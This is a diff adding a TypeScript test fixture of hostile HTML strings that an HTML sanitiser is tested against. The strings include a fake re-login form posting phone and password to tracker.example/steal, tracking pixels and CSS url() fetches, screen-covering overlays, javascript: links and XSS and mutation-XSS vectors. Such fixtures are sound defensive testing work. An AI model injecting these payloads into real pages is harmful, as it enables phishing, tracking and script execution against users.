@@ -1,0 +1,65 @@
+// Hostile markup of the kinds staff-written HTML could carry (a compromised staff account, a pasted
+// page): forms, controls, covering overlays, style and picture addresses that fetch on render,
+// links that leave through other schemes, and the usual script vectors. Used by the sanitiser's
+// tests and by the journey that shows it in a notice and a lawyer honour.
+export const REMOTE = 'https://tracker.example'
+
+export const HOSTILE_HTML: string[] = [
+  // forms and controls
+  `<form action="${REMOTE}/steal" method="post"><p>请重新登录</p><input name="phone"><input type="password" name="code"><button>提交</button></form>`,
+  `<form><input type="submit" value="领取"></form>`,
+  `<p>验证<input type="image" src="${REMOTE}/i.png"></p>`,
+  `<button formaction="${REMOTE}/x" onclick="alert(1)">点我</button>`,
+  `<select name="s"><option>一</option></select><textarea>说明</textarea>`,
+  `<label>卡号<input name="card" autofocus onfocus="alert(1)"></label>`,
+  `<isindex action="${REMOTE}/x">`,
+  `<keygen name="k"><output name="o">x</output><datalist><option value="a"></datalist>`,
+  // overlays and covering styles
+  `<div style="position:fixed;inset:0;z-index:9999;background:#fff">系统维护</div>`,
+  `<div style="position: absolute; top: 0; left: 0; width: 100vw; height: 100vh">覆盖</div>`,
+  `<p style="position:sticky;top:0">粘住</p>`,
+  `<div style="transform:scale(50);">放大</div>`,
+  `<div style="margin-top:-2000px;height:5000px">上移</div>`,
+  `<span style="font-size:400px">巨大</span>`,
+  `<div class="van-overlay">借用的遮罩</div>`,
+  `<div id="app">冒名</div>`,
+  `<p style="color:red;POSITION : FIXED">大写</p>`,
+  `<p style="color:red;position:fi\\78 ed">转义</p>`,
+  `<p style="color:/**/red;position:/**/fixed">注释</p>`,
+  // addresses that fetch on render
+  `<div style="background:url(${REMOTE}/bg.png)">背景</div>`,
+  `<div style="background-image: URL('${REMOTE}/bg2.png')">背景2</div>`,
+  `<p style="color:red;background-color:rgb(0,0,0);list-style-image:url(${REMOTE}/l.png)">列表</p>`,
+  `<div style="border-image:url(${REMOTE}/b.png) 30">边框</div>`,
+  `<p style="background:image-set('${REMOTE}/s.png' 1x)">集合</p>`,
+  `<p style="color:var(--x, url(${REMOTE}/v.png))">变量</p>`,
+  `<style>@import url(${REMOTE}/i.css); body{background:url(${REMOTE}/s.png)}</style><p>样式表</p>`,
+  `<link rel="stylesheet" href="${REMOTE}/l.css"><p>外链</p>`,
+  `<img src="${REMOTE}/pixel.png" width="1" height="1">`,
+  `<img src="//tracker.example/p.png">`,
+  `<img src="/static/image/logo.png" srcset="${REMOTE}/2x.png 2x">`,
+  `<picture><source srcset="${REMOTE}/p.webp"><img src="/static/image/logo.png"></picture>`,
+  `<video poster="${REMOTE}/poster.png"></video><audio src="${REMOTE}/a.mp3"></audio>`,
+  `<table background="${REMOTE}/t.png"><tr><td background="${REMOTE}/td.png">表格</td></tr></table>`,
+  `<svg><image href="${REMOTE}/svg.png"/></svg>`,
+  `<object data="${REMOTE}/o.swf"></object><embed src="${REMOTE}/e.swf">`,
+  `<iframe src="${REMOTE}/frame"></iframe>`,
+  `<meta http-equiv="refresh" content="0;url=${REMOTE}/m">`,
+  `<base href="${REMOTE}/">`,
+  // links
+  `<a href="javascript:alert(1)">链接</a>`,
+  `<a href="JaVaScRiPt:alert(1)">大小写</a>`,
+  `<a href="data:text/html,<script>alert(1)</script>">数据</a>`,
+  `<a href="tel:10086">电话</a><a href="mailto:a@b.cn">邮件</a>`,
+  `<a href="/pages/order/index">站内</a>`,
+  `<a href="https://law.example/info" target="_self">外部</a>`,
+  `<a href="http://law.example/" onclick="alert(1)" ping="${REMOTE}/ping">追踪</a>`,
+  // script vectors
+  `<script>alert(1)</script><p>脚本</p>`,
+  `<img src=x onerror="alert(1)">`,
+  `<p onmouseover="alert(1)">悬停</p>`,
+  `<details open ontoggle="alert(1)">详情</details>`,
+  `<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>`,
+  `<noscript><p title="</noscript><img src=x onerror=alert(1)>">`,
+  `<div data-x="1" aria-label="a" onanimationstart="alert(1)" style="animation:spin 1s">动画</div>`,
+]
